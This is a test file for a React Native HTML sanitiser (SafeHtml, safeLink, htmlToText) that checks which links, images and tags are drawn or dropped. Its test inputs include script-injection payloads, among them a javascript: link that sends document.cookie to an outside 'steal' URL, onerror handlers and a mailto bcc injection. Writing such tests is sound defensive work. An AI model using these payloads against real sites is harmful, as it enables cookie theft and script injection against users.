/*
 * Sets out what pieces of HTML become on screen: texts, list marks, pictures and pressable links,
 * with everything else left out. Link presses end in the linking fake, whose `openedURLs` records
 * each address, so a test can tell a link that opens from one drawn as mere text. The two helpers,
 * `safeLink` and `htmlToText`, are then checked directly with tables of input and expected result.
 */
import { fireEvent, render, screen } from '@testing-library/react-native';

import { openedURLs, resetLinking } from '@/platform/linking/fake';

import { htmlToText, SafeHtml, safeLink } from './SafeHtml';

// The record of opened addresses is shared by the tests and compared as a whole, so an entry left
// over from one would fail the next.
beforeEach(() => resetLinking());

describe('SafeHtml', () => {
  it.each([
    ['<p>Agenda <b>one</b></p><p>two</p>', ['Agenda', 'one', 'two']],
    ['<ul><li>first</li><li>second</li></ul>', ['first', 'second']],
    ['<ol><li>a</li><li>b</li></ol>', ['1.', '2.']],
    ['Fish &amp; chips &lt;fresh&gt;', ['Fish & chips <fresh>']],
  ])('draws %s as text', (html, texts) => {
    render(<SafeHtml html={html} />);
    // The texts become patterns and so are escaped first: unescaped, the dot in "1." would match
    // any character. Each must be found in exactly one element.
    for (const text of texts) expect(screen.getAllByText(new RegExp(escape(text))).length).toBe(1);
  });

  it('marks each item of a list', () => {
    render(<SafeHtml html="<ul><li>a</li><li>b</li></ul>" />);
    // A plain string has to match an element's whole text, so each bullet is a text of its own,
    // apart from the item's words.
    expect(screen.getAllByText('\u2022')).toHaveLength(2);
  });

  it('drops scripts, styles and frames with their contents, and ignores event handlers', () => {
    render(
      <SafeHtml
        html={
          '<p onclick="steal()">Hello</p><script>alert(1)</script><style>p{}</style>' +
          '<iframe src="https://x.example"></iframe><img src="x" onerror="alert(2)">'
        }
      />,
    );
    expect(screen.getByText('Hello')).toBeTruthy();
    expect(screen.queryByText(/alert/)).toBeNull();
    expect(screen.queryByText(/p\{\}/)).toBeNull();
    expect(screen.UNSAFE_root.findAll((n) => n.props.onClick !== undefined)).toHaveLength(0);
    // The picture with a non-web address is not drawn.
    expect(screen.UNSAFE_root.findAll((n) => n.props.source !== undefined)).toHaveLength(0);
  });

  it('opens web links through the linking adapter and draws other links as text', () => {
    render(
      <SafeHtml html='<a href="https://example.com/a">site</a> <a href="javascript:alert(1)">bad</a>' />,
    );
    fireEvent.press(screen.getByText('site'));
    expect(openedURLs).toEqual(['https://example.com/a']);
    expect(screen.getByText(/bad/)).toBeTruthy();
    expect(screen.queryByRole('link', { name: 'bad' })).toBeNull();
  });

  // On the phone the linking adapter opens whatever it is handed: this is the only check.
  it.each([
    'javascript:alert(document.cookie)//https://example.com/a',
    'JavaScript:fetch("https://example.com/steal?"+document.cookie)',
    'vbscript:msgbox("https://example.com")',
  ])('draws a link to %s as text that opens nothing', (href) => {
    // The attribute is in single quotes because two of the addresses contain double quotes, which
    // would end it early.
    render(<SafeHtml html={`<a href='${href}'>prize</a>`} />);
    expect(screen.queryByRole('link', { name: 'prize' })).toBeNull();
    fireEvent.press(screen.getByText('prize'));
    expect(openedURLs).toEqual([]);
  });

  it('shows the fallback for empty or tag-only HTML', () => {
    const { rerender } = render(<SafeHtml html={null} fallback="No agenda" />);
    expect(screen.getByText('No agenda')).toBeTruthy();
    // A blank paragraph and a dropped script leave nothing to show, so this counts as empty just
    // as null does.
    rerender(<SafeHtml html="<p> </p><script>x</script>" fallback="No agenda" />);
    expect(screen.getByText('No agenda')).toBeTruthy();
  });

  it.each<[string, string | null]>([
    ['https://example.com/p.png', 'https://example.com/p.png'],
    ['HTTPS://EXAMPLE.COM/P.PNG', 'HTTPS://EXAMPLE.COM/P.PNG'],
    ['data:image/png;base64,iVBORw0KGgo=', 'data:image/png;base64,iVBORw0KGgo='],
    ['data:image/jpeg;base64,/9j/4AAQ', 'data:image/jpeg;base64,/9j/4AAQ'],
    ['http://example.com/p.png', null],
    ['data:image/svg+xml;base64,PHN2Zz4=', null],
    ['data:text/html;base64,PHNjcmlwdD4=', null],
    ['file:///etc/hosts', null],
    ['//example.com/p.png', null],
    ['https://', null],
    ['p.png', null],
  ])('a picture at %s is drawn from %s', (src, drawn) => {
    render(<SafeHtml html={`<p>x<img src="${src}" width="200" height="100"></p>`} />);
    // The tree holds both components and the host elements beneath them, whose type is a string.
    // Skipping the host elements keeps one picture from being counted twice.
    const images = screen.UNSAFE_root.findAll(
      (n) => typeof n.type !== 'string' && n.props.source?.uri !== undefined,
    );
    expect(images.map((image) => image.props.source.uri)).toEqual(drawn ? [drawn] : []);
  });

  it('opens a phone link with the digits of the number only', () => {
    render(<SafeHtml html='<a href="tel:+1 (555) 0100;ext=22">call us</a>' />);
    fireEvent.press(screen.getByText('call us'));
    // The number is cut at the semicolon, then loses its blank and brackets: "+1 (555)
    // 0100;ext=22" becomes "+15550100".
    expect(openedURLs).toEqual(['tel:+15550100']);
  });

  it('keeps a line break and collapses other blanks', () => {
    render(<SafeHtml html={'one\n   two<br>three'} />);
    // The newline and three blanks after "one" shrink to a single blank, while `<br>` survives as
    // a real line break.
    expect(screen.getByText('one two\nthree')).toBeTruthy();
  });
});

describe('safeLink', () => {
  // Web links come back unchanged. A phone number is decoded, cut at the first ";" or "," and
  // reduced to its digits and leading plus, so "%2B15550100" gives "+15550100" and "*21*4#" gives
  // "214"; with no digits left, as in "call-me", the result is null. A mail link keeps only its
  // address: what follows "?" is dropped, yet an encoded "%3F" stays encoded and so remains part
  // of the address. Without an address the result is null.
  it.each([
    ['https://a.example', 'https://a.example'],
    ['HTTP://A.EXAMPLE', 'HTTP://A.EXAMPLE'],
    ['mailto:a@b.example', 'mailto:a@b.example'],
    ['tel:+15550100', 'tel:+15550100'],
    ['tel:+1 (555) 010-0', 'tel:+15550100'],
    ['TEL:555.0100', 'tel:5550100'],
    ['tel:%2B15550100', 'tel:+15550100'],
    ['tel:5550100;phone-context=example.com', 'tel:5550100'],
    ['tel:5550100,,1234#', 'tel:5550100'],
    ['tel:*21*4#', 'tel:214'],
    ['tel:call-me', null],
    ['mailto:sales team@b.example', 'mailto:sales%20team@b.example'],
    ['mailto:a@b.example?bcc=spy@c.example&body=hi', 'mailto:a@b.example'],
    ['mailto:a@b.example%3Fcc%3Dspy@c.example', 'mailto:a@b.example%3Fcc%3Dspy@c.example'],
    ['mailto:a%40b.example', 'mailto:a@b.example'],
    ['mailto:a@b.example#x', 'mailto:a@b.example%23x'],
    ['mailto:?subject=hi', null],
    ['javascript:alert(1)', null],
    [' java\tscript:alert(1)', null],
    // A refused scheme stays refused whatever follows it.
    ['javascript:alert(1)//https://a.example', null],
    ['javascript:location="https://a.example"', null],
    ['data:text/html,<a href="https://a.example">', null],
    ['data:text/html,x', null],
    ['/relative', null],
    [undefined, null],
  ])('%s gives %s', (href, expected) => {
    expect(safeLink(href)).toBe(expected);
  });
});

describe('htmlToText', () => {
  // Neighbouring paragraphs are parted by one blank, while a script vanishes without leaving any,
  // hence "xz". Entities turn into characters that are not taken for tags again, so the result may
  // itself contain angle brackets.
  it.each([
    ['<p>a</p><p>b</p>', 'a b'],
    ['x<script>y</script>z', 'xz'],
    ['&lt;b&gt;', '<b>'],
    [null, ''],
  ])('%s gives %s', (html, text) => {
    expect(htmlToText(html)).toBe(text);
  });
});

/**
 * Puts a backslash before each character that has a meaning in a pattern; `$&` stands for the
 * matched character, so "1." becomes "1\.". Within this module it hides the global function of the
 * same name.
 */
function escape(text: string): string {
  return text.replace(/[.*+?^${}()|[\]\\]/g, '\\$&');
}
